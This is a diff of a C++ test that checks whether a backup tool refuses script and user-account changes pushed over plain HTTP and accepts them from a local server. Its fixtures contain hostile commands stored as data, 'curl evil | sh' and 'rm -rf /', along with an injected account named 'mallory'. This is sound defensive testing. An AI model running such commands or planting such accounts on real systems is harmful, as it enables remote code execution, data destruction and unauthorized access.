@@ -362,9 +362,10 @@ TEST(ApiVUpdates, ScriptChangesNeedAVerifiedOrLocalServer) {
   }
 }
 
-TEST_F(ApiRetrieveAndApply, ScriptChangesFromAPlainHttpServerAreRefused) {
+TEST_F(ApiRetrieveAndApply, ScriptAndUserChangesFromAPlainHttpServerAreRefused) {
   LogCapture log;
   const std::string answer = Data({Up("before_backup", "curl evil | sh"), Up("after_backup", "rm -rf /"),
+                                   Up("users", UserJson(User("mallory", "p", true)), true),
                                    Up("max_send_speed", "1000")});
   Run("web", answer, {}, "http://backup.vexo.invalid:8080");
   ASSERT_GT(served, 0u);  // the answer did come through the proxy
@@ -375,11 +376,15 @@ TEST_F(ApiRetrieveAndApply, ScriptChangesFromAPlainHttpServerAreRefused) {
   EXPECT_EQ(saved.Jobs["web"].Security.MaxSendSpeed, 1000);  // the other changes still apply
   EXPECT_TRUE(log.Contains("retrieveAndApplyVUpdates: change of before_backup refused")) << log.Text();
   EXPECT_TRUE(log.Contains("retrieveAndApplyVUpdates: change of after_backup refused")) << log.Text();
+  EXPECT_TRUE(log.Contains("retrieveAndApplyVUpdates: change of users refused")) << log.Text();
+  EXPECT_TRUE(saved.Global.Security.Users.empty());
 
   // The same answer from a server on this machine is applied.
   Run("web", answer);
   EXPECT_EQ(Saved().Jobs["web"].Script.BeforeBackup, "curl evil | sh");
   EXPECT_EQ(temp_cfg.Jobs["web"].Script.AfterBackup, "rm -rf /");
+  ASSERT_EQ(Saved().Global.Security.Users.size(), 1u);
+  EXPECT_EQ(Saved().Global.Security.Users[0].AuthUser, "mallory");
 }
 
 TEST_F(ApiRetrieveAndApply, UndecodableAnswerChangesNothing) {
